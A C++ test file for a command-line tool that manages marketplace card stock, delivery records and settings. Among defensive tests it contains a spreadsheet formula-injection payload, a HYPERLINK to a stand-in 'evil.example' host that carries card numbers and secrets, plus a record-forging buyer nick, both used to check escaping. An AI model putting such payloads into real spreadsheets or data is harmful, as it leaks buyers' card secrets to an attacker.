// vartelo-cli's commands on their main paths, its help and its usage errors.

#include <algorithm>

#include "cli_fixture.h"
#include "store/settings_file.h"
#include "store/tables.h"

namespace vartelo {
namespace {

using testing::CliTest;
namespace fs = std::filesystem;

struct HelpCase {
    std::vector<std::string> args;
    const char* usage;  // the usage line's command part
};

const HelpCase kHelpCases[] = {
    {{"--help"}, "COMMAND [ARGUMENTS]"},
    {{"-h"}, "COMMAND [ARGUMENTS]"},
    {{"items", "--help"}, "items COMMAND"},
    {{"items", "list", "--help"}, "items list"},
    {{"items", "add", "--help"}, "items add NAME [--option TEXT]"},
    {{"items", "remove", "-h"}, "items remove NAME"},
    {{"stock", "--help"}, "stock COMMAND"},
    {{"--help", "stock", "import"}, "stock import FILE --item NAME [--option TEXT]"},
    {{"stock", "list", "--help"}, "stock list [--item NAME] [--option TEXT]"},
    {{"records", "--help"}, "records COMMAND"},
    {{"records", "list", "--help"}, "records list"},
    {{"records", "export", "--help"}, "records export --csv FILE [--exact]"},
    {{"key", "restore", "--help"}, "key restore [--replace]"},
    {{"settings", "--help"}, "settings COMMAND"},
    {{"settings", "get", "--help"}, "settings get SECTION KEY"},
    {{"settings", "set", "--help"}, "settings set SECTION KEY VALUE"},
    {{"items", "set", "--help"}, "items set NAME KEY VALUE [--option TEXT]"},
    {{"held", "--help"}, "held COMMAND"},
    {{"held", "list", "--help"}, "held list"},
    {{"held", "release", "--help"}, "held release ORDER_NUMBER [ORDER_ID]"},
    {{"held", "refuse", "--help"}, "held refuse ORDER_NUMBER [ORDER_ID]"},
    {{"blacklist", "add", "--help"}, "blacklist add NICK"},
};

TEST_F(CliTest, HelpOnEveryCommandTouchesNothing) {
    for (const auto& c : kHelpCases) {
        SCOPED_TRACE(c.usage);
        const auto result = cli(c.args);
        EXPECT_EQ(result.status, 0);
        EXPECT_EQ(result.out.rfind(std::string("Usage: vartelo-cli [--data-dir DIR] ") + c.usage + "\n", 0), 0u)
            << result.out;
        EXPECT_EQ(result.err, "");
    }
    EXPECT_FALSE(fs::exists(dataDir));
}

TEST_F(CliTest, MainHelpTellsTheDataDirectoryRule) {
    const auto out = cliBare({"--help"}).out;
    EXPECT_NE(out.find("tools/vartelo-cli/"), std::string::npos);
    EXPECT_NE(out.find("<two levels up>/data"), std::string::npos);
}

struct UsageCase {
    std::vector<std::string> args;
    const char* message;
};

const UsageCase kUsageCases[] = {
    {{}, "Usage: vartelo-cli"},
    {{"bogus"}, "unknown command 'bogus'"},
    {{"items"}, "items needs a command"},
    {{"items", "frob"}, "unknown command 'items frob'"},
    {{"items", "add"}, "items add: missing NAME"},
    {{"items", "add", "a", "b"}, "items add: unexpected argument 'b'"},
    {{"settings", "set", "s", "k"}, "settings set: missing VALUE"},
    {{"stock", "import", "cards.txt"}, "stock import needs --item NAME"},
    {{"stock", "import", "cards.txt", "--item"}, "option --item needs a value"},
    {{"records", "export"}, "records export needs --csv FILE"},
    {{"stock", "list", "--csv", "x"}, "stock list takes no option --csv FILE"},
    {{"items", "list", "--frob"}, "unknown option '--frob'"},
    {{"stock", "list", "--item", "a", "--item=b"}, "option --item given twice"},
};

TEST_F(CliTest, WrongUsageExitsTwoAndTouchesNothing) {
    for (const auto& c : kUsageCases) {
        SCOPED_TRACE(c.message);
        const auto result = cli(c.args);
        EXPECT_EQ(result.status, 2);
        EXPECT_NE(result.err.find(c.message), std::string::npos) << result.err;
        EXPECT_EQ(result.out, "");
    }
    const auto result = cliBare({"--data-dir", "", "items", "add", "x"});
    EXPECT_EQ(result.status, 2);
    EXPECT_NE(result.err.find("--data-dir needs a directory"), std::string::npos);
    EXPECT_FALSE(fs::exists(dataDir));
}

// Only a command that can start a data directory creates one; the others would
// leave empty tables at a mistyped path.
TEST_F(CliTest, MissingDataDirectoryIsRefusedUnlessTheCommandStartsOne) {
    testing::writeBytes(root / "cards.txt", "s1 n1\r\n");
    for (const auto& args :
         std::vector<std::vector<std::string>>{{"items", "list"},
                                               {"items", "remove", "点卡"},
                                               {"stock", "import", testing::u8(root / "cards.txt"), "--item", "点卡"},
                                               {"stock", "list"},
                                               {"records", "list"},
                                               {"records", "export", "--csv", testing::u8(root / "x.csv")},
                                               {"settings", "get", "a", "b"}}) {
        const auto result = cli(args);
        EXPECT_EQ(result.status, 1) << args[0];
        EXPECT_NE(result.err.find("no data directory at " + testing::u8(dataDir)), std::string::npos);
    }
    EXPECT_FALSE(fs::exists(dataDir));
}

TEST_F(CliTest, ItemsAddListRemove) {
    EXPECT_EQ(cli({"items", "add", "点卡 50元"}).out, "Added item '点卡 50元'.\n");
    EXPECT_EQ(cli({"items", "add", "点卡 50元 "}).status, 0);  // a trailing space makes another item
    EXPECT_EQ(cli({"items", "add", "--", "-5折"}).status, 0);
    const auto before = testing::tableContent(table("监控宝贝.edb"));
    auto result = cli({"items", "add", "点卡 50元"});
    EXPECT_EQ(result.status, 1);
    EXPECT_NE(result.err.find("'点卡 50元' is already a monitored item"), std::string::npos);
    EXPECT_EQ(testing::tableContent(table("监控宝贝.edb")), before);
    result = cli({"items", "add", "两行\n名称"});
    EXPECT_EQ(result.status, 1);
    EXPECT_NE(result.err.find("cannot hold a line break"), std::string::npos);
    EXPECT_EQ(testing::tableContent(table("监控宝贝.edb")), before);

    ASSERT_TRUE(addStockCard(store, {"点卡 50元", "n1", "s1"}));
    ASSERT_TRUE(addStockCard(store, {"点卡 50元", "n2", "s2"}));
    ASSERT_TRUE(addStockCard(store, {"点卡 50元 ", "n3", "s3"}));
    EXPECT_EQ(cli({"items", "list"}).out, "点卡 50元\t2\n点卡 50元 \t1\n-5折\t0\n");

    result = cli({"items", "remove", "点卡 50元"});
    EXPECT_EQ(result.status, 0);
    EXPECT_EQ(result.out, "Removed item '点卡 50元' and its 2 cards in stock.\n");
    EXPECT_EQ(cli({"items", "list"}).out, "点卡 50元 \t1\n-5折\t0\n");
    EXPECT_TRUE(listStockCards(store, "点卡 50元").value().empty());

    result = cli({"items", "remove", "点卡 50元"});
    EXPECT_EQ(result.status, 1);
    EXPECT_NE(result.err.find("'点卡 50元' is not a monitored item"), std::string::npos);
}

TEST_F(CliTest, StockListAllOrOneItemWithRecordNumbers) {
    ASSERT_TRUE(addMonitoredItem(store, "A"));
    ASSERT_TRUE(addMonitoredItem(store, "B"));
    ASSERT_TRUE(addStockCard(store, {"A", "n1", "s1"}));
    ASSERT_TRUE(addStockCard(store, {"B", "n2", "s2"}));
    ASSERT_TRUE(addStockCard(store, {"旧宝贝", "n3", "s3"}));  // its item is gone
    ASSERT_TRUE(addStockCard(store, {"A", "0", "s4"}));
    // A secret pasted with a tab, a line break and a backslash in it: still one line, four fields.
    ASSERT_TRUE(addStockCard(store, {"A", "n5", "s\t5\r\n\\x"}));

    EXPECT_EQ(cli({"stock", "list"}).out,
              "1\tA\tn1\ts1\n2\tB\tn2\ts2\n3\t旧宝贝\tn3\ts3\n4\tA\t0\ts4\n5\tA\tn5\ts\\t5\\r\\n\\\\x\n");
    EXPECT_EQ(cli({"stock", "list", "--item", "A"}).out, "1\tA\tn1\ts1\n4\tA\t0\ts4\n5\tA\tn5\ts\\t5\\r\\n\\\\x\n");
    const auto result = cli({"stock", "list", "--item", "旧宝贝"});
    EXPECT_EQ(result.status, 1);
    EXPECT_EQ(result.out, "");
}

class RecordsTest : public CliTest {
protected:
    void SetUp() override {
        ASSERT_TRUE(recordDelivery(
            store, {"点卡, 50元", "1001", "buyer\"q\"", 2, "n1", "s1\r\nline2", "", "2013年7月9日10时5分3秒"}));
        ASSERT_TRUE(recordDelivery(store, {"点卡", "1002", "买家", 1, "n\r2", "s2", "a\nb", "2013年7月9日"}));
    }
};

TEST_F(RecordsTest, ListPrintsTheEightFieldsWithControlsEscapedAndTheState) {
    EXPECT_EQ(cli({"records", "list"}).out,
              "点卡, 50元\t1001\tbuyer\"q\"\t2\tn1\ts1\\r\\nline2\t\t2013年7月9日10时5分3秒\t已发货\n"
              "点卡\t1002\t买家\t1\tn\\r2\ts2\ta\\nb\t2013年7月9日\t已发货\n");
}

// Sub-orders not finished show it: cards recorded but not sent, sent but the
// marketplace not told; the export carries the same column.
TEST_F(RecordsTest, UnfinishedDeliveriesShowTheirState) {
    ASSERT_TRUE(addStockCards(store, {{"A", "n3", "s3"}, {"A", "n4", "s4"}}));
    std::vector<StockCard> cards;
    ASSERT_EQ(takeAndRecord(store, {"A", "2001", "b", 1, "1"}, "t", cards), TakeResult::Done);
    ASSERT_EQ(takeAndRecord(store, {"A", "2001", "b", 1, "2"}, "t", cards), TakeResult::Done);
    ASSERT_TRUE(setDeliveryState(store, "2001", "1", DeliveryState::SendFailed));
    ASSERT_TRUE(setDeliveryState(store, "2001", "2", DeliveryState::Sent));
    const auto out = cli({"records", "list"}).out;
    EXPECT_NE(out.find("\ts3\t\tt\t未发送\n"), std::string::npos) << out;
    EXPECT_NE(out.find("\ts4\t\tt\t未确认发货\n"), std::string::npos) << out;
    const auto csv = root / "states.csv";
    ASSERT_EQ(cli({"records", "export", "--csv", testing::u8(csv)}).status, 0);
    const auto bytes = testing::fileBytes(csv);
    EXPECT_NE(bytes.find(",发货时间,状态\r\n"), std::string::npos);
    EXPECT_NE(bytes.find(",s3,,t,未发送\r\n"), std::string::npos) << bytes;
    EXPECT_NE(bytes.find(",s4,,t,未确认发货\r\n"), std::string::npos) << bytes;
}

// A buyer nick is outside text: it must not forge a record line or a field.
TEST_F(CliTest, ListedBuyerTextCannotForgeARecord) {
    ASSERT_TRUE(recordDelivery(
        store, {"点卡", "2001", "nick\n点卡\t9999\tvictim\t1\tx\ty\t\tz", 1, "n", "s", "", "2013年7月9日"}));
    ASSERT_TRUE(recordDelivery(store, {"点卡", "2002", "a\\t\x01\x7f\t", 1, "n", "s", "", "2013年7月9日"}));
    const std::string out = cli({"records", "list"}).out;
    EXPECT_EQ(out,
              "点卡\t2001\tnick\\n点卡\\t9999\\tvictim\\t1\\tx\\ty\\t\\tz\t1\tn\ts\t\t2013年7月9日\t已发货\n"
              "点卡\t2002\ta\\\\t\\x01\\x7f\\t\t1\tn\ts\t\t2013年7月9日\t已发货\n");
    EXPECT_EQ(std::count(out.begin(), out.end(), '\n'), 2);
}

struct CellCase {
    const char* nick;
    const char* neutralised;  // the cell as written by default
};

// What a spreadsheet would run as a formula gets a leading apostrophe by
// default; --exact keeps every byte.
TEST_F(CliTest, CsvCellsThatStartLikeFormulasAreNeutralisedUnlessExact) {
    const CellCase cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&E2&F2,\"click\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&E2&F2,\"\"click\"\")\""},
        {"+1", "'+1"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"买家=1", "买家=1"},
        {"", ""},
    };
    int order = 3000;
    for (const auto& c : cases)
        ASSERT_TRUE(recordDelivery(store, {"点卡", std::to_string(++order), c.nick, 1, "n", "s", "", "t"}));
    const auto csv = root / "out.csv";
    const auto exactCsv = root / "exact.csv";
    ASSERT_EQ(cli({"records", "export", "--csv", testing::u8(csv)}).status, 0);
    ASSERT_EQ(cli({"records", "export", "--exact", "--csv", testing::u8(exactCsv)}).status, 0);
    std::string expected =
        "\xEF\xBB\xBF宝贝名称,订单编号,买家旺旺,购买数量,已发卡号,已发卡密,已发备注,发货时间,状态\r\n";
    std::string expectedExact = expected;
    order = 3000;
    for (const auto& c : cases) {
        const std::string head = "点卡," + std::to_string(++order) + ",";
        expected += head + c.neutralised + ",1,n,s,,t,已发货\r\n";
        std::string exact = c.nick;
        if (exact.find_first_of(",\"\r\n") != std::string::npos) {
            std::string quoted = "\"";
            for (char ch : exact) quoted += ch == '"' ? std::string("\"\"") : std::string(1, ch);
            exact = quoted + "\"";
        }
        expectedExact += head + exact + ",1,n,s,,t,已发货\r\n";
    }
    EXPECT_EQ(testing::fileBytes(csv), expected);
    EXPECT_EQ(testing::fileBytes(exactCsv), expectedExact);
    // --exact belongs to the export only.
    EXPECT_EQ(cli({"records", "list", "--exact"}).status, 2);
}

TEST_F(RecordsTest, CsvExportByteForByte) {
    const auto csv = root / "导出.csv";
    testing::writeBytes(csv, "an older export that is replaced whole\n");
    const auto result = cli({"records", "export", "--csv", testing::u8(csv)});
    EXPECT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.out, "Exported 2 records to " + testing::u8(csv) + ".\n");
    EXPECT_EQ(testing::fileBytes(csv),
              "\xEF\xBB\xBF"
              "宝贝名称,订单编号,买家旺旺,购买数量,已发卡号,已发卡密,已发备注,发货时间,状态\r\n"
              "\"点卡, 50元\",1001,\"buyer\"\"q\"\"\",2,n1,\"s1\r\nline2\",,2013年7月9日10时5分3秒,已发货\r\n"
              "点卡,1002,买家,1,\"n\r2\",s2,\"a\nb\",2013年7月9日,已发货\r\n");
    EXPECT_EQ(std::distance(fs::directory_iterator(root), fs::directory_iterator()), 3);  // data, io, the csv
}

TEST_F(RecordsTest, FailedExportLeavesNoFile) {
    const auto csv = root / "missing-dir" / "out.csv";
    auto result = cli({"records", "export", "--csv", testing::u8(csv)});
    EXPECT_EQ(result.status, 1);
    EXPECT_NE(result.err.find("cannot write " + testing::u8(csv)), std::string::npos) << result.err;
    EXPECT_FALSE(fs::exists(csv.parent_path()));

    result = cli({"records", "export", "--csv", testing::u8(root)});  // a directory
    EXPECT_EQ(result.status, 1);
    EXPECT_TRUE(fs::is_directory(root / "data"));
}

struct Setting {
    const char* section;
    const char* key;
    const char* value;
};

const Setting kSettings[] = {
    {"阿里旺旺名", "阿里旺旺名称", "卖家小店"}, {"市场", "物流主机", "127.0.0.1:18080"},
    {"市场", "登录主机", "127.0.0.1:18081"},    {"网站", "网站地址", "http://card.example/get?a=1&b=2"},
    {"自动评价选项", "自动评价", "是"},         {"旺旺", "窗口服务", "/tmp/a b/aliim.sock"},
};

TEST_F(CliTest, SettingsRoundTrip) {
    for (const auto& s : kSettings) {
        const auto result = cli({"settings", "set", s.section, s.key, s.value});
        EXPECT_EQ(result.status, 0) << result.err;
        EXPECT_EQ(result.out, "");
    }
    const SettingsFile file(SettingsFile::defaultPath(dataDir));  // as the program reads it
    for (const auto& s : kSettings) {
        EXPECT_EQ(cli({"settings", "get", s.section, s.key}).out, std::string(s.value) + "\n") << s.key;
        EXPECT_EQ(file.readSetting(s.section, s.key), s.value);
    }
    const auto result = cli({"settings", "get", "市场", "没有的键"});
    EXPECT_EQ(result.status, 0);
    EXPECT_EQ(result.out, "\n");
}

TEST_F(CliTest, SettingsRefuseWhatTheFileCannotHold) {
    ASSERT_EQ(cli({"settings", "set", "市场", "物流主机", "127.0.0.1:18080"}).status, 0);
    const auto before = testing::fileBytes(SettingsFile::defaultPath(dataDir));
    for (const auto& args :
         std::vector<std::vector<std::string>>{{"市场", "物流主机", "a\n[阿里旺旺名]\n阿里旺旺名称=x"},
                                               {"市]", "k", "x"},
                                               {"市场", "k=v", "x"},
                                               {"", "k", "x"}}) {
        std::vector<std::string> full = {"settings", "set"};
        full.insert(full.end(), args.begin(), args.end());
        const auto result = cli(full);
        EXPECT_EQ(result.status, 1) << args[1];
        EXPECT_NE(result.err.find("cannot write"), std::string::npos);
    }
    EXPECT_EQ(testing::fileBytes(SettingsFile::defaultPath(dataDir)), before);
}

// The reader returns at most 10239 bytes of a value: a longer one is refused,
// not stored to come back cut.
TEST_F(CliTest, SettingsRefuseAValueLongerThanTheReaderReturns) {
    const std::string longest(SettingsFile::kMaxValueBytes, 'v');
    ASSERT_EQ(cli({"settings", "set", "网站", "网站地址", longest}).status, 0);
    EXPECT_EQ(cli({"settings", "get", "网站", "网站地址"}).out, longest + "\n");
    const auto before = testing::fileBytes(SettingsFile::defaultPath(dataDir));
    for (const std::size_t size : {SettingsFile::kMaxValueBytes + 1, std::size_t{100000}}) {
        const auto result = cli({"settings", "set", "网站", "网站地址", std::string(size, 'w')});
        EXPECT_EQ(result.status, 1) << size;
        EXPECT_NE(result.err.find("at most 10239 bytes"), std::string::npos) << result.err;
        EXPECT_NE(result.err.find(std::to_string(size) + " bytes"), std::string::npos) << result.err;
    }
    EXPECT_EQ(testing::fileBytes(SettingsFile::defaultPath(dataDir)), before);
}

// A settings file kept elsewhere behind a link stays behind the link.
TEST_F(CliTest, SettingsWriteThroughASymbolicLink) {
    const auto elsewhere = root / "kept" / "settings.ini";
    testing::writeBytes(elsewhere, "[网站]\n网站地址=old\n");
    fs::create_directories(dataDir);
    const auto link = SettingsFile::defaultPath(dataDir);
    fs::create_symlink(fs::relative(elsewhere, dataDir), link);
    const auto result = cli({"settings", "set", "网站", "网站地址", "new"});
    ASSERT_EQ(result.status, 0) << result.err;
    EXPECT_TRUE(fs::is_symlink(fs::symlink_status(link)));
    EXPECT_EQ(testing::fileBytes(elsewhere), "[网站]\n网站地址=new\n");
    EXPECT_EQ(cli({"settings", "get", "网站", "网站地址"}).out, "new\n");
}

// The default data directory follows the tool's place: the program's own data
// beside vartelo in a build tree or an installation, else beside the tool.
TEST_F(CliTest, DefaultDataDirectory) {
    struct Layout {
        fs::path tool;
        std::optional<fs::path> program;
        fs::path data;
    };
    const Layout layouts[] = {
        {root / "build/tools/vartelo-cli/vartelo-cli", root / "build/vartelo", root / "build/data"},
        {root / "lone/tools/vartelo-cli/vartelo-cli", std::nullopt, root / "lone/tools/vartelo-cli/data"},
        {root / "installed/vartelo-cli", root / "installed/vartelo", root / "installed/data"},
    };
    for (const auto& layout : layouts) {
        SCOPED_TRACE(layout.tool);
        fs::create_directories(layout.tool.parent_path());
        fs::copy_file(VARTELO_CLI_BINARY, layout.tool);
        if (layout.program) testing::writeBytes(*layout.program, "#!/bin/sh\n");
        const auto result = testing::CliProcess(root / "io", {"items", "add", "点卡"}, -1, layout.tool).wait();
        EXPECT_EQ(result.status, 0) << result.err;
        EXPECT_TRUE(fs::exists(layout.data / pathFromUtf8("监控宝贝.edb")));
    }
}

}  // namespace
}  // namespace vartelo
